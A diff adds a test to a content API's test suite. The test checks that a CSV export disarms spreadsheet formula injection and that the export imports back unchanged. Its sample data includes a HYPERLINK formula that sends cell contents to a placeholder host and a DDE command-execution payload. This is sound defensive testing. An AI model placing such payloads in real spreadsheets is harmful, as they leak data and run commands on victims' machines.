@@ -127,6 +127,45 @@ describe.each(backends())('the content API on $name', (backend) => {
     });
   });
 
+  it('exports texts a spreadsheet would run as formulas disarmed, and imports them back unchanged', async () => {
+    const texts = [
+      '=HYPERLINK("http://x.example/?q="&A1,"Ver")',
+      '=cmd|"/c calc"!A1',
+      '+1+1',
+      '-2+3',
+      '@SUM(A1)',
+      "'=já com apóstrofo",
+    ];
+    const rows = texts.map((pergunta, i) => ({
+      kind: 'pergunta',
+      values: {
+        id_pergunta: 401 + i,
+        cd_idioma: 'pt',
+        pergunta,
+        alternativa1: 'Sim',
+        alternativa2: '=1+1',
+        nr_alternativa_certa: 1,
+        nr_nivel_dificuldade: 1,
+        fk_area: 3,
+      },
+    }));
+    expect((await call('POST', '/rows', { apply: true, rows })).json()).toMatchObject({
+      applied: true,
+    });
+    const exported = (await call('GET', '/export?format=csv&kind=pergunta')).body;
+    const cells = exported.split(/\r?\n/).filter((l) => /^40[1-6],/.test(l));
+    expect(cells).toHaveLength(texts.length);
+    // No cell begins with a sign a spreadsheet takes for a formula.
+    for (const line of cells) {
+      for (const cell of line.split(','))
+        expect(cell.replace(/^"/, '')).not.toMatch(/^[=+\-@\t\r]/);
+    }
+    const back = await call('POST', '/check', {
+      files: [{ name: 'perguntas.csv', data: Buffer.from(exported).toString('base64') }],
+    });
+    expect(back.json().counts).toMatchObject({ changed: 0, refused: 0, new: 0 });
+  });
+
   it('answers 400 for a body of the wrong shape', async () => {
     expect((await call('POST', '/check', { files: 'x' })).statusCode).toBe(400);
     expect(
